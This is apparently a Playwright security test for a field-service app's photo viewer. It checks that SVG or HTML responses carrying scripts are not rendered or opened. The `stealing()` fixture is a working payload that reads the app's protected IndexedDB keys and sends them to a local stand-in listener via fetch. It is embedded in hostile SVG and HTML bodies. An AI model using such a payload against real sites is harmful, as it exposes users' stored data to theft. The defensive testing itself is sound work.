import { randomBytes } from 'node:crypto';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Locator, Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, test } from 'vitest';
import { appRunForFile, openLoginScreen, signIn, tab } from '../test/appRun.ts';

// A server whose photo addresses answer with what a photo must not be: a script in an SVG or in
// an HTML page, which, were it given an address of the app's own origin and opened as a page
// ("Open image in new tab"), would read the app's protected store and send what it found away.
const run = appRunForFile();
const heard: string[] = [];
let listener: Server;
let listenerOrigin: string;
let page: Page;

beforeAll(async () => {
  listener = createServer((req, res) => {
    heard.push(req.url ?? '/');
    res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
  });
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  listenerOrigin = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
});

afterAll(async () => {
  listener.closeAllConnections();
  await new Promise((resolve) => listener.close(resolve));
});

beforeEach(() => {
  heard.length = 0;
});

afterEach(async () => {
  await page?.context().close();
});

/** A script that reports that it ran, then everything the app's protected store holds. */
function stealing(): string {
  return `
    const send = (what) => fetch('${listenerOrigin}/?' + encodeURIComponent(what), { mode: 'no-cors' });
    send('ran at ' + location.origin);
    const opening = indexedDB.open('wrenfold-protected');
    opening.onsuccess = () => {
      const entries = opening.result.transaction('entries').objectStore('entries').getAllKeys();
      entries.onsuccess = () => send('read ' + entries.result.join(','));
    };`;
}

const hostile = {
  svg: {
    contentType: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" width="80" height="80"><rect width="80" height="80" fill="red"/><script><![CDATA[${stealing()}]]></script></svg>`,
  },
  html: {
    contentType: 'text/html',
    body: `<!doctype html><title>Log in</title><script>${stealing()}</script>`,
  },
};

/** Job SR-24-1003 with its two before photos answered by `first` and `second`. */
async function openJobWith(
  first: { contentType: string; body: string | Buffer },
  second: { contentType: string; body: string | Buffer },
): Promise<Locator> {
  let answered = 0;
  page = await openLoginScreen(run, async (phone) => {
    await phone.route('**/uploads/103/seed-before-*.jpg', async (route) => {
      const photo = route.request().url().endsWith('-1.jpg') ? first : second;
      await route.fulfill({ status: 200, ...photo });
      answered += 1;
    });
  });
  await signIn(page);
  await tab(page, 'Today').click();
  const today = page.getByRole('tabpanel', { name: 'Today' });
  await expect.poll(async () => Math.round((await today.boundingBox())?.x ?? -1)).toBe(0);
  await today.getByRole('button').filter({ hasText: 'SR-24-1003' }).click();
  const shown = page.locator('.job-detail-screen');
  await shown.getByRole('heading', { level: 1, name: 'SR-24-1003' }).waitFor();
  await expect.poll(() => answered).toBeGreaterThanOrEqual(2);
  return shown;
}

/** Opens the thumbnail's viewer until it is done loading; answers the addresses it showed. */
async function viewerOf(thumbnail: Locator): Promise<string[]> {
  await thumbnail.click();
  const viewer = page.getByRole('dialog', { name: 'Before photo' });
  await viewer.waitFor();
  await expect.poll(() => viewer.getByRole('progressbar').count()).toBe(0);
  const addresses = await viewer
    .locator('img')
    .evaluateAll((images) => images.map((image) => (image as HTMLImageElement).src));
  await viewer.getByRole('button', { name: 'Close' }).click();
  await viewer.waitFor({ state: 'detached' });
  return addresses;
}

async function thumbnailAddresses(shown: Locator): Promise<string[]> {
  return shown
    .locator('.remote-image img')
    .evaluateAll((images) => images.map((image) => (image as HTMLImageElement).src));
}

describe('photos that are not images', () => {
  test('an SVG and an HTML page with scripts get no address: opened in a second page, nothing runs', async () => {
    const shown = await openJobWith(hostile.svg, hostile.html);
    const thumbnails = shown.getByRole('button', { name: 'Before photo' });
    const addresses = [
      ...(await viewerOf(thumbnails.nth(0))),
      ...(await viewerOf(thumbnails.nth(1))),
      ...(await thumbnailAddresses(shown)),
    ];
    // Whatever address the page holds for them, opened as "Open image in new tab" would.
    const second = await page.context().newPage();
    for (const address of addresses) await second.goto(address);
    await second.close();
    expect(heard).toEqual([]);
    expect(addresses).toEqual([]);
    for (const index of [0, 1]) expect(await thumbnails.nth(index).innerText()).toBe('Before');
  });

  test('a photo address answering an HTML page with 200 shows as a failed photo', async () => {
    const loginPage = { contentType: 'text/html', body: '<!doctype html><p>Please log in</p>' };
    const jpeg = { contentType: 'image/jpeg', body: await realJpeg() };
    const shown = await openJobWith(loginPage, jpeg);
    const thumbnails = shown.getByRole('button', { name: 'Before photo' });
    // The real photo beside it shows, so the page is done with both.
    await thumbnails.nth(1).locator('img').waitFor();
    expect(await viewerOf(thumbnails.nth(0))).toEqual([]);
    expect(await thumbnails.nth(0).locator('img').count()).toBe(0);
    expect(await thumbnails.nth(0).innerText()).toBe('Before');
  });

  test('bytes that start as a JPEG but do not decode fail the photo: no broken image shows', async () => {
    const broken = {
      contentType: 'image/jpeg',
      body: Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), randomBytes(4096)]),
    };
    const shown = await openJobWith(broken, broken);
    const thumbnails = shown.getByRole('button', { name: 'Before photo' });
    expect(await viewerOf(thumbnails.nth(0))).toEqual([]);
    await expect.poll(() => thumbnailAddresses(shown)).toEqual([]);
  });
});

/** The stand-in's own seeded JPEG. */
async function realJpeg(): Promise<Buffer> {
  const reply = await fetch(`${run.standIn.origin}/uploads/105/seed-after-1.jpg`);
  return Buffer.from(await reply.arrayBuffer());
}
